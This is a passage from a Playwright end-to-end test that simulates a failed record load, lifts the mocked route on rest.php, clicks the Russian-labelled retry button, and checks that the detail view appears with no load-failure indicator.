        if (detail.name === 'a teacher' && fault.name === 'an empty record') await lookShot(page, 'detail-not-a-record');

        // The server held the intact record all along, so lifting the route is all the retry needs
        // to succeed.
        await page.unroute('**/rest.php');
        await buttonNamed(screen, 'Повторить').click();
        await expect(screen.locator(detail.shown).first()).toBeVisible();
        await expect(screen.locator('.load-failed')).toHaveCount(0);
      });
    }
  }
});
